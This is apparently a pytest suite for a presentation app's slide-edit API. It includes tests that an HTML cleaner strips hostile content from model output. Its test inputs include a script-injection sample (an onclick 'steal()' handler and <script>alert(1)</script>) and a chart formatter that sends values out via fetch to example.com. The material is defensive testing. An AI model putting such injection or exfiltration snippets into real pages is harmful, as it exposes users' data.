"""Slide edits by prompt over HTTP against the fake model server: template slides get a layout
choice and new content with a speaker note, keep the pictures whose prompts did not change, and
move to a new id; Smart slides get edited HTML that passes the Smart slide cleaner. A failed edit
stores nothing."""
import json
import os
import re
import sys
import uuid

import pytest

from auth_support import db
from generation_support import generation_env

sys.path.insert(0, os.path.join(os.path.dirname(__file__), "..", "fakes"))
from image_sources import ImageSources  # noqa: E402

EDIT = "/api/v1/ppt/slide/edit"
EDIT_HTML = "/api/v1/ppt/slide/edit-html"
CANVAS = "relative h-[720px] w-[1280px] overflow-hidden"
KEPT_PICTURE = "https://example.com/kept.png"


@pytest.fixture
def fake(shared_fake):
    return shared_fake


@pytest.fixture(scope="module")
def module_server(make_module_server, module_fake):
    # Every test edits slides of its own deck, so one server serves them all.
    return make_module_server(env=generation_env(module_fake))


@pytest.fixture
def server(module_server, fake):
    return module_server


def layouts():
    with open(os.path.join(os.environ.get("QV_SOURCE_DIR", "."), "templates", "general", "template.json")) as f:
        by_id = {l["id"]: l for l in json.load(f)["layouts"]}
    return [by_id["title"], by_id["image_with_text"]]


def insert_deck(server, layout_payload, slides, generation_mode="standard"):
    deck = uuid.uuid4()
    with db(server) as c:
        c.execute("INSERT INTO presentations (id, version, content, n_slides, language, title, created_at, updated_at, "
                  "layout, generation_mode) VALUES (?, 'v1-standard', 'p', ?, 'English', 'Deck', "
                  "'2026-01-01 00:00:00.000000', '2026-01-01 00:00:00.000000', ?, ?)",
                  (deck.hex, len(slides), json.dumps(layout_payload), generation_mode))
        ids = []
        for i, s in enumerate(slides):
            sid = uuid.uuid4()
            ids.append(str(sid))
            c.execute('INSERT INTO slides (id, presentation, layout_group, layout, "index", content, html_content, '
                      "speaker_note, ui) VALUES (?, ?, 'general', ?, ?, ?, ?, '', ?)",
                      (sid.hex, deck.hex, s.get("layout", ""), i, json.dumps(s.get("content", {})), s.get("html"),
                       json.dumps(s.get("ui")) if s.get("ui") is not None else None))
    return str(deck), ids


def slide_rows(server, deck):
    with db(server) as c:
        rows = c.execute('SELECT id, "index", layout, content, html_content FROM slides WHERE presentation = ? '
                         'ORDER BY "index"', (uuid.UUID(deck).hex,)).fetchall()
    return [(str(uuid.UUID(i)), idx, layout, json.loads(content), html) for i, idx, layout, content, html in rows]


def template_deck(server):
    payload = {"layouts": layouts(), "name": "general", "template_id": "general", "icon_type": "bold",
               "icon_weight": "bold"}
    old = {"visual": {"picture": {"image_prompt": "A red bicycle", "image_url": KEPT_PICTURE}},
           "story": {"title": "Old title", "body": "The old body text of this slide, long enough for its layout."}}
    return insert_deck(server, payload, [{"layout": "title", "content": {"hero": {"title": "Opening"}}},
                                         {"layout": "image_with_text", "content": old, "ui": layouts()[1]}])


def edited_content(prompt, title):
    return {"visual": {"picture": {"image_prompt": prompt}},
            "story": {"title": title, "body": "A new body for the slide that says what the prompt asked for, clearly."},
            "__speaker_note__": "This note walks the audience through the picture and the story beside it, "
                                "in plain words and without any markdown."}


def layout_answer(index):
    return {"kind": "json", "json": {"index": index}, "match": {"contains": "Select a Slide Layout index"}}


def content_answer(content):
    return {"kind": "json", "json": content, "match": {"contains": "Edit Slide data and speaker note"}}


def test_template_slide_edit_keeps_unchanged_pictures_and_moves_to_a_new_id(server, fake):
    deck, ids = template_deck(server)
    fake.script(layout_answer(1), content_answer(edited_content("A red bicycle", "Cycling to work")))
    r = server.post(EDIT, json={"id": ids[1], "prompt": "Talk about commuting"})
    assert r.status_code == 200, r.text
    slide = r.json()
    assert slide["id"] not in ids and slide["presentation"] == deck and slide["index"] == 1
    assert slide["layout"] == "image_with_text" and slide["layout_group"] == "general"
    assert slide["content"]["story"]["title"] == "Cycling to work"
    assert slide["content"]["visual"]["picture"]["image_url"] == KEPT_PICTURE, "the unchanged prompt keeps its picture"
    assert slide["speaker_note"].startswith("This note walks")
    assert "Cycling to work" in json.dumps(slide["ui"]) and KEPT_PICTURE in json.dumps(slide["ui"])
    assert [row[0] for row in slide_rows(server, deck)] == [ids[0], slide["id"]]

    calls = fake.requests()
    layout_call, content_call = calls[0]["body"], calls[1]["body"]
    assert "Do not select different slide layout than current unless absolutely necessary" in \
        layout_call["messages"][0]["content"]
    assert "- Current Slide Layout: 1" in layout_call["messages"][1]["content"]
    schema = content_call["response_format"]["json_schema"]["schema"]
    assert schema["properties"]["__speaker_note__"]["minLength"] == 100
    assert schema["properties"]["__speaker_note__"]["maxLength"] == 500
    assert "__speaker_note__" in schema["required"]
    assert "## Slide Content Language\nEnglish" in content_call["messages"][1]["content"]

    # A changed prompt gets a new picture (the placeholder while no image provider is set).
    fake.reset()
    fake.script(layout_answer(1), content_answer(edited_content("A blue tram", "Cycling to work")))
    slide = server.post(EDIT, json={"id": slide["id"], "prompt": "Use a tram"}).json()
    assert slide["content"]["visual"]["picture"]["image_url"].endswith("/static/images/placeholder.jpg")


@pytest.fixture
def sources():
    fake_sources = ImageSources()
    yield fake_sources
    fake_sources.close()


def test_only_changed_image_prompts_reach_the_image_provider(make_server, fake, sources):
    # The text model through the custom endpoint, so that OpenAI's address is the image fake's.
    server = make_server(env={**fake.custom_env(), "DISABLE_AUTH": "true", "CAN_CHANGE_KEYS": "false",
                              "IMAGE_PROVIDER": "dall-e-3", "OPENAI_API_KEY": "sk-test",
                              "QUORVALEN_TEST_OPENAI_BASE_URL": sources.base + "/v1"})
    deck, ids = template_deck(server)
    fake.script(layout_answer(1), content_answer(edited_content("A red bicycle", "Cycling to work")))
    slide = server.post(EDIT, json={"id": ids[1], "prompt": "Talk about commuting"}).json()
    assert slide["content"]["visual"]["picture"]["image_url"] == KEPT_PICTURE
    assert sources.requests == [], "an unchanged prompt makes no image call"

    fake.script(layout_answer(1), content_answer(edited_content("A blue tram", "Cycling to work")))
    slide = server.post(EDIT, json={"id": slide["id"], "prompt": "Use a tram"}).json()
    calls = [r for r in sources.requests if r["path"] == "/v1/images/generations"]
    assert len(calls) == 1 and json.loads(calls[0]["body"])["prompt"] == "A blue tram"
    assert re.fullmatch(r"/app_data/images/(users/[^/]+/)?[0-9a-f-]{36}\.png", slide["content"]["visual"]["picture"]["image_url"])


def test_layout_change_builds_the_tree_of_the_new_layout(server, fake):
    deck, ids = template_deck(server)
    fake.script(layout_answer(0), {"kind": "schema", "match": {"contains": "Edit Slide data and speaker note"}})
    r = server.post(EDIT, json={"id": ids[1], "prompt": "Make this the opening slide"})
    assert r.status_code == 200, r.text
    slide = r.json()
    assert slide["layout"] == "title" and slide["ui"]["id"] == "title"
    assert json.dumps(slide["content"]["hero"]["title"])[1:-1] in json.dumps(slide["ui"])


@pytest.mark.parametrize("answer", [{"index": 2}, {"index": -1}, {"index": "one"}])
def test_a_layout_outside_the_deck_stores_nothing(server, fake, answer):
    deck, ids = template_deck(server)
    before = slide_rows(server, deck)
    fake.script({"kind": "json", "json": answer, "times": 0, "match": {"contains": "Select a Slide Layout index"}})
    r = server.post(EDIT, json={"id": ids[1], "prompt": "x"})
    assert r.status_code == 500, r.text
    assert slide_rows(server, deck) == before


def test_missing_rows_and_bad_ids(server, fake):
    deck, ids = insert_deck(server, {"layouts": layouts(), "name": "general"}, [{"layout": "no_such_layout"}])
    for url in (EDIT, EDIT_HTML):
        r = server.post(url, json={"id": str(uuid.uuid4()), "prompt": "x"})
        assert (r.status_code, r.json()) == (404, {"detail": "Slide not found"})
        r = server.post(url, json={"id": "nope", "prompt": "x"})
        assert r.status_code == 422 and r.json()["detail"][0]["loc"] == ["body", "id"]
    r = server.post(EDIT, json={"id": ids[0], "prompt": "x"})
    assert (r.status_code, r.json()) == (404, {"detail": "Slide layout no_such_layout not found"})
    r = server.post(EDIT_HTML, json={"id": ids[0], "prompt": "x"})
    assert (r.status_code, r.json()) == (400, {"detail": "No HTML to edit"})
    assert fake.requests() == []


def smart_deck(server):
    html = f'<section class="{CANVAS}" data-slide-type="content"><h1>Old</h1></section>'
    return insert_deck(server, None, [{"layout": "smart-html", "content": {"title": "Old"}, "html": html}], "smart")


@pytest.mark.parametrize("text,stored", [
    (f'Here you go:\n<section class="{CANVAS}"><h1 onclick="steal()">New</h1><script>alert(1)</script></section>\nDone!',
     f'<section class="{CANVAS}"><h1>New</h1></section>'),
    ("I cannot change that.", f'<section class="{CANVAS}" data-slide-type="content"><h1>Old</h1></section>'),
])
def test_html_edit_cuts_and_cleans_the_answer(server, fake, text, stored):
    deck, ids = smart_deck(server)
    fake.script({"kind": "text", "text": text})
    r = server.post(EDIT_HTML, json={"id": ids[0], "prompt": "Say new"})
    assert r.status_code == 200, r.text
    assert r.json()["html_content"] == stored and r.json()["id"] != ids[0]
    assert r.json()["content"] == {"title": "Old"}, "the HTML edit changes only the HTML"
    assert slide_rows(server, deck)[0][4] == stored
    assert len(fake.requests()) == 1 and "X-Quorvalen-Left-Out" not in r.headers, \
        "a script that creates no chart is removed without asking again or saying so"
    call = fake.requests()[0]["body"]
    assert "**Edit Request:** Say new" in call["messages"][1]["content"]
    assert "```html\n<section" in call["messages"][1]["content"]


@pytest.mark.parametrize("text,detail", [
    ('<section class="relative h-[720px] w-[1280px]"><h1>x</h1></section>',
     "The model returned a Smart slide with an invalid canvas"),
    ("", "LLM did not return any content"),
])
def test_html_edit_refusals_store_nothing(server, fake, text, detail):
    deck, ids = smart_deck(server)
    before = slide_rows(server, deck)
    fake.script({"kind": "text", "text": text})
    r = server.post(EDIT_HTML, json={"id": ids[0], "prompt": "x", "html": before[0][4]})
    assert (r.status_code, r.json()) == (400, {"detail": detail})
    assert slide_rows(server, deck) == before


CHART_ID = "chart-0a1b2c"
WHOLE_CHART = ("new Chart(document.getElementById('" + CHART_ID + "'), {type: 'bar', data: {labels: ['A', 'B'], "
               "datasets: [{data: [3, 5]}]}, options: {plugins: {datalabels: {formatter: (v) => v + '%'}}}});")
# The formatter calls out of the page: the chart stays, its formatter cannot.
PART_LOST = WHOLE_CHART.replace("(v) => v + '%'", "(v) => { fetch('https://example.com/?' + v); return v; }")
# The chart is drawn on a canvas the slide does not name by its id: nothing of the script stays.
CHART_LOST = WHOLE_CHART.replace("document.getElementById('" + CHART_ID + "')", "top")


# A retry that breaks the slide's canvas.
BROKEN_CANVAS = '<section class="relative h-[720px] w-[1280px]"><h1>x</h1></section>'


def chart_html(script):
    if script.startswith("<"):
        return script
    return (f'<section class="{CANVAS}"><h1>Sales</h1><canvas id="{CHART_ID}" width="600" height="300"></canvas>'
            f'<script>{script}</script></section>')


def html_edits(fake):
    return [c for c in fake.requests() if "expert HTML slide editor" in c["body"]["messages"][0]["content"]]


@pytest.mark.parametrize("answers,status,feedback", [
    ([PART_LOST, WHOLE_CHART], 200, "options.plugins.datalabels.formatter"),
    ([CHART_LOST, WHOLE_CHART], 200, "is not a canvas of the slide"),
    ([PART_LOST] * 3, 200, "options.plugins.datalabels.formatter"),
    ([CHART_LOST] * 3, 400, "is not a canvas of the slide"),
    ([PART_LOST, BROKEN_CANVAS], 200, "options.plugins.datalabels.formatter"),
], ids=["part-mended", "chart-mended", "part-never-mended", "chart-never-mended", "retry-broke-the-slide"])
def test_html_edit_asks_again_for_what_a_chart_lost(server, fake, answers, status, feedback):
    deck, ids = smart_deck(server)
    before = slide_rows(server, deck)
    fake.script(*({"kind": "text", "text": chart_html(a)} for a in answers))
    r = server.post(EDIT_HTML, json={"id": ids[0], "prompt": "Add a sales chart"})
    assert r.status_code == status, r.text

    calls = html_edits(fake)
    assert len(calls) == len(answers)
    for retry in calls[1:]:
        said = retry["body"]["messages"][1]["content"]
        assert "The prior response failed validation. Correct this" in said and feedback in said, said
    assert "failed validation" not in calls[0]["body"]["messages"][1]["content"]

    stored = slide_rows(server, deck)[0][4]
    if status == 400:
        assert feedback in r.json()["detail"] and CHART_ID in r.json()["detail"], r.text
        assert slide_rows(server, deck) == before, "a refused edit stores nothing"
        return
    assert f'new Chart(document.getElementById("{CHART_ID}")' in stored and stored == r.json()["html_content"], \
        "the last answer that kept its chart is stored"
    left_out = r.headers.get("X-Quorvalen-Left-Out")
    if answers[-1] == WHOLE_CHART:
        assert left_out is None and '"formatter":function (v) { return (v + "%"); }' in stored
    else:
        named = json.loads(left_out)
        assert len(named) == 1 and feedback in named[0] and "fetch" in named[0], named
        assert "fetch" not in stored and "formatter" not in stored
